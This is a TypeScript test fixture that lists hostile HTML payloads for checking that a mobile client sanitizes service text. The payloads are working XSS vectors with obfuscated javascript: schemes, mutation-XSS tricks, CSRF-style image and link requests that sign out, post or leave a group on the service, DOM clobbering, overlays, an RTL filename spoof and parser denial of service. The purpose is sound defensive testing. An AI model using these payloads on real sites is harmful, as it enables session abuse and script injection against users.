/**
 * Hostile service text: markup that would run script, navigate, submit, frame, cover the screen,
 * write or sign out through a mere fetch, load from other hosts or shadow the client's own
 * elements if the client let it through. Whatever would run calls
 * `__pwned(name)`, which a test defines; whatever would navigate goes to WATCHED_ORIGIN, which a
 * test watches. The payload that leaves a comment open stays last: text placed after it in one
 * slot would vanish into the comment.
 */

export interface Payload {
  /**
   * Serves three uses at once: `mark` puts it in the brackets that show where the payload landed,
   * `run` passes it to `__pwned`, and the tests list it when a payload is missing. It goes
   * unescaped into script inside attributes, so keep to lower-case letters and hyphens, and give
   * each payload a name of its own.
   */
  name: string;
  /**
   * Raw HTML, placed in a slot exactly as written. An `&amp;` or `&lt;` here is for the browser's
   * parser to decode, not a sign that the text was escaped for display. It must not contain ⟦,
   * because the seed's test counts the payloads in a slot by counting that bracket.
   */
  text: string;
}

/** The address that navigation and loading payloads point at. */
export const WATCHED_ORIGIN = 'http://pwned.invalid';

/**
 * The path tells a watching test which element made the request, and it need not equal the
 * payload's name: outside-picture asks for pixel.gif, and the formaction payload uses form and
 * formaction for its two addresses. The `.invalid` ending is reserved, so no real host can answer.
 */
const watched = (name: string) => `${WATCHED_ORIGIN}/${name}`;
/**
 * Gives for example `__pwned('img-case')`. The single quotes let the call sit inside a
 * double-quoted attribute, and the lack of spaces lets it sit in an unquoted one, as img-case,
 * noscript and svg-style need. Where the script would run in another window or frame, the payload
 * writes `opener.` or `parent.` directly before the call.
 */
const run = (name: string) => `__pwned('${name}')`;

/**
 * 26 letters twelve times over make 312 characters with no space or hyphen, so a line has no
 * ordinary place to break. This payload runs nothing; what it can upset is the width of the
 * layout.
 */
const LONG_WORD = 'Precipitevolissimevolmente'.repeat(12);

// Service addresses that write, or sign out, with the viewer's cookies when merely fetched; the
// signed-in demo teacher is user 1, post 1045 is public, group 18 is one of hers.
const SERVICE = 'callback=funzione&amp;OutputViewer=mobile&amp;jsoncallback=funzione';
/**
 * Has no leading slash, so it resolves against the address of the page that shows it. Keep exactly
 * one question mark in it: passive-encoded splits there and joins the query, piece [1], to other
 * spellings of the same path, and a second question mark would cut that query short.
 */
const COMMENT = `Vy/section/Base/role/(Post/add)/?${SERVICE}&amp;elementId=1045&amp;elementTool=post&amp;title=&amp;message=scritto%20guardando`;
/**
 * Used in `srcset`, where white space ends an address and what follows is its descriptor, such as
 * 1x or 2x. A literal space in this string would therefore break the candidate apart. The payload
 * gives it both with and without a leading slash, to cover addresses relative to the page and to
 * the host.
 */
const FRIENDSHIP = `Vy/section/Base/role/(People/peopleAddFriend)/?${SERVICE}&amp;id_friend=30`;
/**
 * Appears in two roles: passive-group makes the browser load it as a table background and as
 * audio, with no action by the viewer, while write-link puts it in an `href` that has to be
 * followed. A client therefore has to deal with it both as a resource and as a link target.
 */
const LEAVE_GROUP = `Vy/section/Base/role/(Group/groupAction)/?${SERVICE}&amp;id_user=1&amp;id_group=18&amp;action=leave`;
/**
 * Shared by pictures, a video and its poster, links and an image map area, so a change here alters
 * several payloads together. As with the other service addresses, the payloads add the leading
 * slash themselves where they want the host's root.
 */
const SIGN_OUT = 'vyrtel/(Home/Logout)/?OutputViewer=mobile&amp;jsoncallback=uscita';
/** A picture of the instance, which service text may show. */
const PICTURE = 'Vy/section/Base/role/(User/userImage)/MinInit/true/id_user/1/img_size/2';

export const HOSTILE: readonly Payload[] = [
  { name: 'script', text: `<script>${run('script')}</script>` },
  { name: 'script-src', text: `<script src="${watched('script-src.js')}"></script>` },
  { name: 'img-onerror', text: `<img src="x" onerror="${run('img-onerror')}">` },
  { name: 'img-case', text: `<IMG SRC=x OnErRoR=${run('img-case')}>` },
  {
    name: 'img-onload',
    text: `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onload="${run('img-onload')}">`,
  },
  {
    name: 'autofocus',
    text: `<input autofocus onfocus="${run('autofocus')}"><div tabindex="0" autofocus onfocus="${run('autofocus')}">fuoco</div>`,
  },
  {
    name: 'details-ontoggle',
    text: `<details open ontoggle="${run('details-ontoggle')}">x</details>`,
  },
  {
    name: 'media-onerror',
    text: `<video><source onerror="${run('media-onerror')}"></video><audio src="x" onerror="${run('media-onerror')}"></audio>`,
  },
  { name: 'marquee', text: `<marquee onstart="${run('marquee')}">scorre</marquee>` },
  { name: 'javascript-link', text: `<a href="javascript:${run('javascript-link')}">apri</a>` },
  {
    name: 'javascript-entity',
    text: `<a href="jav&#x09;ascript:${run('javascript-entity')}">apri</a><a href=" JaVaScRiPt:${run('javascript-entity')}">apri</a>`,
  },
  {
    name: 'data-link',
    text: `<a href="data:text/html,&lt;script&gt;opener.${run('data-link')}&lt;/script&gt;">apri</a>`,
  },
  { name: 'outside-link', text: `<a href="${watched('link')}">sito esterno</a>` },
  { name: 'outside-picture', text: `<img src="${watched('pixel.gif')}" alt="">` },
  {
    name: 'svg',
    text: `<svg onload="${run('svg')}"><animate onbegin="${run('svg')}" attributeName="x" dur="1s"></animate><a href="javascript:${run('svg')}"><text y="20">svg</text></a><script>${run('svg')}</script></svg>`,
  },
  {
    name: 'mathml',
    text: `<math><mtext><table><mglyph><style><img src=x onerror="${run('mathml')}"></style></mglyph></table></mtext></math><math href="javascript:${run('mathml')}">m</math>`,
  },
  {
    name: 'iframe',
    text: `<iframe src="javascript:parent.${run('iframe')}"></iframe><iframe srcdoc="&lt;script&gt;parent.${run('iframe')}&lt;/script&gt;"></iframe>`,
  },
  {
    name: 'object',
    text: `<object data="${watched('object')}"></object><embed src="${watched('embed')}">`,
  },
  {
    name: 'formaction',
    text: `<form action="${watched('form')}"><button formaction="javascript:${run('formaction')}">Invia</button><input type="image" src="x" formaction="${watched('formaction')}"></form>`,
  },
  { name: 'base', text: `<base href="${watched('base/')}">` },
  {
    name: 'meta-refresh',
    text: `<meta http-equiv="refresh" content="0;url=${watched('meta-refresh')}">`,
  },
  {
    name: 'stylesheet',
    text: `<link rel="stylesheet" href="${watched('style.css')}"><table background="${watched('table.gif')}"><tr><td>t</td></tr></table>`,
  },
  {
    name: 'overlay-fixed',
    text: '<div style="position:fixed;inset:0;background:#fff;opacity:0.01">Tocca qui</div>',
  },
  {
    name: 'overlay-z-index',
    text: '<div class="loading" style="position:absolute;top:0;left:0;width:100vw;height:100vh;z-index:2147483647">sopra tutto</div><dialog open>finestra</dialog>',
  },
  {
    name: 'style-element',
    text: '<style>#bottom_menu{display:none}body::after{content:"";position:fixed;inset:0;z-index:2147483647}</style>',
  },
  { name: 'huge-picture', text: '<img src="x" width="5000" height="5000" alt="">' },
  {
    name: 'noscript',
    text: `<noscript><p title="</noscript><img src=x onerror=${run('noscript')}>"></noscript>`,
  },
  { name: 'template', text: `<template><img src=x onerror="${run('template')}"></template>` },
  {
    name: 'svg-style',
    text: `<svg></p><style><a id="</style><img src=1 onerror=${run('svg-style')}>">`,
  },
  {
    name: 'clobber-form',
    text: '<form id="content_all" name="nuovo_post"><input name="bottom_menu" id="AppName"></form>',
  },
  {
    name: 'clobber-names',
    text: '<img name="content_all" src="x"><img name="getElementById" src="x"><a id="indietro" name="nuovopost">x</a><b id="bottom_menu" class="loading">y</b>',
  },
  {
    name: 'clobber-data',
    text: '<b data-page="16" data-id="0" data-date="23-12-2026" data-icon="new">dati</b>',
  },
  {
    name: 'label-for',
    text: '<label for="indietro">Esci</label> <label for="nuovopost">Invia</label>',
  },
  { name: 'long-word', text: LONG_WORD },
  { name: 'right-to-left', text: 'circolare\u202Efdp.exe e il resto capovolto' },
  { name: 'passive-comment', text: `<img src="${COMMENT}">` },
  {
    name: 'passive-sign-out',
    text: `<img src="/${SIGN_OUT}" alt="esci"><video poster="/${SIGN_OUT}" src="${SIGN_OUT}"></video>`,
  },
  {
    name: 'passive-friendship',
    text: `<img srcset="${FRIENDSHIP} 1x, /${FRIENDSHIP} 2x"><picture><source srcset="/${FRIENDSHIP}"><img alt=""></picture>`,
  },
  {
    name: 'passive-group',
    text: `<table background="/${LEAVE_GROUP}"><tr><td>g</td></tr></table><audio src="${LEAVE_GROUP}"></audio>`,
  },
  {
    name: 'passive-encoded',
    text: `<img src="&#86;y/section/Base/role/&#40;Post/add&#41;/?${COMMENT.split('?')[1]}"><img src="Vy/section/Base/role/%28Post%2Fadd%29/?${COMMENT.split('?')[1]}"><img src="/VY/SECTION/base/ROLE/(post/ADD)/?${COMMENT.split('?')[1]}"><img src="%76yrtel/%28Home%2FLogout%29/">`,
  },
  {
    name: 'passive-style',
    text: `<div style="background:url(/${SIGN_OUT})">s</div><svg><image href="/${SIGN_OUT}" xlink:href="/${SIGN_OUT}"></image></svg>`,
  },
  {
    name: 'write-link',
    text: `<a href="${LEAVE_GROUP}">lascia</a> <a href="/${SIGN_OUT}">esci</a>`,
  },
  {
    name: 'other-instance',
    text: `<img src="http://altra.localhost/${PICTURE}" alt=""><img src="https://altra.localhost/${PICTURE}" alt="">`,
  },
  {
    name: 'encoded-scheme',
    text: `<a href="&#106;avascript:${run('encoded-scheme')}">a</a><a href="&#x6A;&#x61;vascript&colon;${run('encoded-scheme')}">b</a><a href="java%73cript:${run('encoded-scheme')}">c</a>`,
  },
  {
    name: 'intent-link',
    text: `<a href="intent://pwned.invalid/#Intent;scheme=http;end">apri</a><img src="intent://pwned.invalid/p.gif" alt="">`,
  },
  {
    name: 'file-link',
    text: '<a href="file:///etc/passwd">file</a><img src="file:///sdcard/DCIM/foto.jpg" alt="">',
  },
  {
    name: 'capacitor-link',
    text: '<a href="capacitor://localhost/_capacitor_file_/data/x">app</a><img src="capacitor://localhost/_capacitor_file_/x.jpg" alt="">',
  },
  {
    name: 'control-javascript',
    text: `<a href="\u0001\u0002javascript:${run('control-javascript')}">a</a><a href="&#x0B;javascript:${run('control-javascript')}">b</a><a href="\u0000javascript:${run('control-javascript')}">c</a>`,
  },
  {
    name: 'popover',
    text: '<div popover="manual" id="velo">velo</div><button popovertarget="velo" popovertargetaction="show">mostra</button><button commandfor="content_all" command="hide-popover">nascondi</button><div popover>sopra</div>',
  },
  {
    name: 'shadow-root',
    text: `<div><template shadowrootmode="open"><img src="x" onerror="${run('shadow-root')}"><slot></slot></template>ombra</div>`,
  },
  {
    name: 'image-map',
    text: `<img src="${PICTURE}" usemap="#mappa" alt="mappa"><map name="mappa"><area shape="default" href="javascript:${run('image-map')}"><area shape="rect" coords="0,0,10,10" href="/${SIGN_OUT}"></map>`,
  },
  {
    name: 'tap-area',
    text: `<a href="${watched('tap-area')}"><img src="${PICTURE}" width="360" height="2000" alt=""></a>`,
  },
  // Texts that would hold the page: unclosed formatting nested forty thousand deep, whose parsing
  // costs grow with its square, and a text far longer than any the service writes.
  { name: 'deep-formatting', text: `${'<i><b>'.repeat(40_000)}fondo` },
  { name: 'huge-text', text: `${'Testo che non finisce mai. '.repeat(4000)}fine` },
  {
    // Hosts of the service in other spellings: a final dot, capitals, and IP addresses in every
    // form the URL parser reads (decimal, hex, octal, short, IPv6, IPv4-mapped).
    name: 'host-spellings',
    text: `<a href="http://altra.localhost./${SIGN_OUT}">a</a><a href="http://ALTRA.LOCALHOST./${LEAVE_GROUP}">b</a><a href="http://127.0.0.1/${SIGN_OUT}">c</a><a href="http://2130706433/${LEAVE_GROUP}">d</a><a href="http://0x7f.1/${SIGN_OUT}">e</a><a href="http://0177.0.0.1/${FRIENDSHIP}">f</a><a href="http://[::1]/${SIGN_OUT}">g</a><a href="http://[::ffff:127.0.0.1]/${COMMENT}">h</a><a href="http://127.0.0.1/%76yrtel/%28Home%2FLogout%29/">i</a>`,
  },
  { name: 'unclosed-comment', text: `<!-- <img src="x" onerror="${run('unclosed-comment')}">` },
];

/** The text that shows where a payload was placed: it survives any sanitizing. */
export const mark = (name: string): string => `⟦${name}⟧`;

/** A payload as it is placed in a slot: its mark, then the payload. */
export const placed = ({ name, text }: Payload): string => `${mark(name)}${text}`;
